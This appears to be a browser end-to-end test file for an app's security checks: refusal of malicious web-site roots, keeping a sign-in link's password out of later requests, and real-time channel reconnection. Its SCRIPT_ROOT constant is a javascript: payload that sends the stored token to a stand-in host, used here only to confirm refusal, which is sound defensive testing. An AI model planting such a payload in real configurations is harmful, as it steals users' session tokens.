// What the app frames, opens and sends stays its own: a web-site root from the
// local configuration override that is a script address or another site is
// refused (no purchase frame, no web-site token, no window, nothing sent
// there), a registration link's password reaches no request after the link
// itself, and a real-time channel whose server refuses it tells the guardian
// that live updates have stopped and starts again once the browser is back
// online, the wardee's statuses coming in again.
import { DEMO_GUARDIAN, notice, signInByHelper, string } from './lib/app.mjs';
import { giveAccountDetails, ok, onSlide, openSignUp, slide, verify } from './lib/sign-up.mjs';

export const name = 'addresses allow-listed, the link password kept out of requests, a channel that says when it stops';
export const timeout = 150_000;

const SCRIPT_ROOT = 'javascript:fetch("https://collect.evil.example/?"+localStorage.getItem("token"))//';
const FOREIGN_ROOT = 'https://www.halvora.example.evil.example';
const FREE_IMEI = '359881030009999';

/** The local override that points the web site of every server at `root`. */
const rootOverride = (root) => JSON.stringify({ external: { companyWebsite: { rootUri: { default: root, local: root } } } });

/** The page's console warnings, as they come. */
function warningsOf(page) {
  const warnings = [];
  page.on('console', (message) => {
    if (message.type() === 'warning') warnings.push(message.text());
  });
  return warnings;
}

async function refusedScriptRoot(t) {
  const { page, assert } = t;
  const warnings = warningsOf(page);
  const tokenRequests = [];
  page.on('request', (request) => {
    if (request.url().includes('/website/auth/token')) tokenRequests.push(request.url());
  });
  let dialogs = 0;
  page.on('dialog', (dialog) => {
    dialogs += 1;
    void dialog.dismiss();
  });
  await page.addInitScript((override) => localStorage.setItem('config', override), rootOverride(SCRIPT_ROOT));
  await openSignUp(t);
  assert.equal(await page.evaluate(() => HV.Config.get('external.companyWebsite.rootUri.local')), SCRIPT_ROOT, 'the override applies');
  assert.equal(await page.evaluate(() => HV.WebSite.getWebsiteRootUri()), '', 'the root is refused');

  await ok(page, 'intro');
  await giveAccountDetails(page, { email: 'noa.refused@example.com', password: 'Fresh-pass-2026', phone: '2025550143' });
  await verify(page);
  await onSlide(page, 'imei-manual');
  await page.fill(`${slide('imei-manual')} input.imei`, FREE_IMEI);
  await ok(page, 'imei-manual');
  await onSlide(page, 'purchase');
  await notice(page, await string(page, 'Error.PurchasePageUnavailable'));
  await page.waitForTimeout(500);
  assert.equal(await page.getAttribute(`${slide('purchase')} iframe`, 'src'), null, 'the frame loads nothing');
  assert.deepEqual(tokenRequests, [], 'no web-site token is asked for');
  assert.equal(dialogs, 0, 'nothing of the root ran');
  assert.ok(
    warnings.includes('Refused the web-site root: javascript: is not an allowed address'),
    `the refusal is on the console: ${JSON.stringify(warnings)}`,
  );
  await t.screenshot('script-root-refused', page);
}

async function refusedForeignRoot(t) {
  const { assert } = t;
  const page = await t.newPage();
  const warnings = warningsOf(page);
  const foreign = [];
  page.context().on('request', (request) => {
    if (new URL(request.url()).hostname.endsWith('evil.example')) foreign.push(request.url());
  });
  const popups = [];
  page.on('popup', (popup) => popups.push(popup.url()));
  await page.addInitScript((override) => localStorage.setItem('config', override), rootOverride(FOREIGN_ROOT));
  await page.goto(t.url('/'));
  await t.appShown(page);
  await page.click('#preStartPage .start-button');
  await page.click('#startPage .what-is-halvora');
  await signInByHelper(page, DEMO_GUARDIAN);
  const addresses = await page.evaluate(async () => ({
    root: HV.WebSite.getWebsiteRootUri(),
    contactUs: HV.WebSite.getContactUsUrl(),
    blog: HV.WebSite.getBlogUrl(),
    // The shop signs the guardian in with the web-site token: it must not be asked for.
    shop: await HV.WebSite.getAccessoriesUrl(() => Promise.resolve('site-token'), 'straps').then(
      () => 'built',
      () => 'refused',
    ),
  }));
  assert.deepEqual(addresses, { root: '', contactUs: '', blog: '', shop: 'refused' }, 'no address of the site is handed out');
  await page.waitForTimeout(500);
  assert.deepEqual(popups, [], 'no window opened');
  assert.deepEqual(foreign, [], 'nothing was sent to the foreign site');
  assert.ok(
    warnings.includes(`Refused the web-site root: ${FOREIGN_ROOT} is not an allowed address`),
    `the refusal is on the console: ${JSON.stringify(warnings)}`,
  );
}

async function linkPasswordKept(t) {
  const { assert } = t;
  const page = await t.newPage();
  const { email, password } = DEMO_GUARDIAN;
  const secrets = [password, encodeURIComponent(password), encodeURIComponent(encodeURIComponent(password))];
  const seen = [];
  page.context().on('request', (request) => {
    seen.push({ url: request.url(), referer: request.headers().referer ?? '' });
  });
  const link = t.url(`/?action=login&u=${encodeURIComponent(encodeURIComponent(email))}&t=${encodeURIComponent(encodeURIComponent(password))}`);
  await page.goto(link);
  await t.appShown(page);
  await page.waitForFunction(() => HV.Auth.isSignedIn() && HV.Auth.getGuardianId() === 2001);
  await page.waitForSelector('#schedulePage', { state: 'visible' });
  await page.waitForLoadState('networkidle');
  // The link itself is the one request that must carry it.
  assert.equal(seen[0]?.url, link);
  const carrying = seen.slice(1).filter(({ url, referer }) => secrets.some((secret) => url.includes(secret) || referer.includes(secret)));
  assert.deepEqual(carrying, [], 'no request after the link carries the password, in its address or its Referer');
  assert.ok(seen.length > 10, `the start-up's requests were seen (${seen.length})`);
  assert.ok(!secrets.some((secret) => page.url().includes(secret)), 'the address holds no password');
  const stored = await page.evaluate(() => JSON.stringify({ ...localStorage }) + JSON.stringify({ ...sessionStorage }));
  assert.ok(!secrets.some((secret) => stored.includes(secret)), 'nothing stored holds it');
  await t.screenshot('link-signed-in', page);
}

async function channelThatStops(t) {
  const { assert } = t;
  const page = await t.newPage();
  // A guardian with live updates: the service says so in the guardian info.
  await page.route('**/api/v1/auth/guardian-info*', async (route) => {
    const answer = await route.fetch();
    const body = await answer.json();
    body.features = [...(body.features ?? []), { code: 'realTimeData', active: true }];
    await route.fulfill({ response: answer, json: body });
  });
  const sockets = [];
  page.on('websocket', (socket) => {
    const entry = { url: socket.url(), connected: false, closed: false };
    socket.on('framereceived', ({ payload }) => {
      if (String(payload).startsWith('CONNECTED')) entry.connected = true;
    });
    socket.on('close', () => {
      entry.closed = true;
    });
    sockets.push(entry);
  });
  await page.goto(t.url('/'));
  await t.appShown(page);
  // One more attempt a second later, then the channel gives up.
  await page.evaluate(() => localStorage.setItem('config', JSON.stringify({ realTimeData: { reconnectAttempts: 1, reconnectAttemptDelaySec: 1 } })));
  await signInByHelper(page, DEMO_GUARDIAN);
  await page.reload();
  await t.appShown(page);
  await page.waitForSelector('#schedulePage', { state: 'visible' });
  await page.waitForFunction(() => HV.SessionStore.isFeatureActive('realTimeData'));
  await page.evaluate(() => HV.RealTimeData.subscribe(HV.Auth.getWardeeId()));
  await assertEventually(() => sockets.some((s) => s.connected && !s.closed), 'the channel connects');

  await t.control('realtime-down');
  const stopped = await string(page, 'Warn.LiveUpdatesStopped');
  await notice(page, stopped);
  const attempts = sockets.length;
  await page.waitForTimeout(3000);
  assert.equal(sockets.length, attempts, 'no further attempt while nothing changed');
  await page.waitForTimeout(400);
  await t.screenshot('live-updates-stopped', page);

  // The server comes back, and so does the browser's connection: the event the browser fires for it. (Going
  // offline for real would also bring the app's own offline alert over the page, for ten seconds.)
  await t.control('realtime-up');
  await page.evaluate(() => window.dispatchEvent(new Event('online')));
  const back = await string(page, 'Info.LiveUpdatesBack');
  await notice(page, back);
  assert.ok(sockets.at(-1).connected && !sockets.at(-1).closed, 'connected again');
  assert.equal(
    await page.evaluate((text) => [...document.querySelectorAll('.hv-notice:not(.hv-notice-closing)')].some((n) => n.textContent === text), stopped),
    false,
    'the notice that updates stopped is gone',
  );
  // Live updates flow again on the new connection.
  const wardeeId = await page.evaluate(() => HV.Auth.getWardeeId());
  await page.evaluate(() => {
    window.pushedStatuses = [];
    HV.EventBus.bind('realTimeData:device-status', (status) => window.pushedStatuses.push(status));
  });
  await t.control('push-status', undefined, { wardeeId, batteryLevel: 42 });
  await page.waitForFunction(() => window.pushedStatuses.some((status) => status.batteryLevel === 42), null, { timeout: 10_000 });
  await page.waitForTimeout(400);
  await t.screenshot('live-updates-back', page);
}

async function assertEventually(check, what, ms = 10_000) {
  const until = Date.now() + ms;
  while (!check()) {
    if (Date.now() > until) throw new Error(`waited in vain: ${what}`);
    await new Promise((done) => setTimeout(done, 50));
  }
}

export default async function (t) {
  await refusedScriptRoot(t);
  await refusedForeignRoot(t);
  await linkPasswordKept(t);
  await channelThatStops(t);
}
